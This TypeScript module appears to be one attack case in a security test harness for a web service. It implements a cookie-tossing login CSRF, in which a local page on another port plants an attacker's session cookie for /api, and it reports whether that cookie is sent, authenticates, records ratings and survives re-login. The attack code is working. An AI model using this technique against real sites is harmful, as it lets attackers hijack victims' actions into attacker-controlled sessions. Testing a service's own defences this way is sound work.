import http from 'node:http';
import type { AddressInfo } from 'node:net';
import { CookieJar } from './cookieJar.ts';
import { freshAccount, send, type Fields } from './client.ts';
import type { Attack } from './types.ts';

/** A page on another port of the service's host that sets the attacker's session cookie for `/api`. */
async function tossingPage(cookie: string): Promise<{ url: URL; close(): Promise<void> }> {
  const server = http.createServer((_request, response) => {
    response.setHeader('set-cookie', `${cookie}; Path=/api; HttpOnly; SameSite=Lax`);
    response.end('<p>nothing to see</p>');
  });
  await new Promise<void>((resolve) => server.listen(0, '127.0.0.1', resolve));
  const { port } = server.address() as AddressInfo;
  return {
    url: new URL(`http://127.0.0.1:${port}/`),
    close: () => new Promise((resolve) => server.close(() => resolve())),
  };
}

/**
 * Login CSRF by a tossed cookie: the victim's browser holds its own session
 * cookie for `/`; a page on another port of the same host adds the attacker's
 * for `/api`, which the browser sends first. Tries whether the tossed cookie
 * authenticates the victim's page, whether a rating lands in the attacker's
 * account, and whether it outlives the victim's next sign-in.
 */
export const tossedCookie: Attack = {
  name: 'tossed session cookie',
  async run(base) {
    const [victim, attacker] = [
      await freshAccount(base, 'victim'),
      await freshAccount(base, 'tosser'),
    ];
    const jar = new CookieJar();
    const page = { origin: base.origin };
    const api = (fields: Fields, method: 'GET' | 'POST' = 'POST') =>
      send(base, { method, fields, headers: { ...page, cookie: jar.header('/api/') } }).then(
        (reply) => {
          jar.take(reply.headers['set-cookie'], '/api/');
          return reply;
        },
      );
    const signIn = (account: { email: string; password: string }) =>
      api({ app: 'USER_LOGIN', user: account.email, pass: account.password });
    const rate = (userId: number) =>
      api({ app: 'ADD_RATING', r_id: 1011, r_user: userId, r_rating: 1, r_content: 'tossed' });

    await signIn(victim);
    const tosserToken = (
      await send(base, {
        fields: { app: 'USER_LOGIN', user: attacker.email, pass: attacker.password },
      })
    ).body.token as string;
    const tosser = await tossingPage(`lunavo_session=${tosserToken}`);
    try {
      const visit = await fetch(tosser.url);
      jar.take(visit.headers.getSetCookie(), '/');
    } finally {
      await tosser.close();
    }
    const sent = jar.header('/api/');

    const authenticates =
      (await api({ language: 'en', app: 'GET_USER_RATINGS', customer_id: attacker.id }, 'GET'))
        .status === 200;
    const writesAsAttacker = (await rate(attacker.id)).status === 200;
    const victimRating = await rate(victim.id);
    await signIn(victim);
    const outlives = jar.has('lunavo_session', '/api');
    const keepsOut = (await rate(victim.id)).status !== 200;
    const outcomes = { authenticates, writesAsAttacker, outlives, keepsOut };
    return {
      tried: 4,
      through: Object.values(outcomes).filter(Boolean).length,
      detail:
        `browser sent "${sent.replace(/=[^;]+/g, '=…')}"; ` +
        Object.entries(outcomes)
          .map(([k, v]) => `${k}: ${v ? 'yes' : 'no'}`)
          .join(', ') +
        `; victim's rating answered ${victimRating.status}`,
    };
  },
};
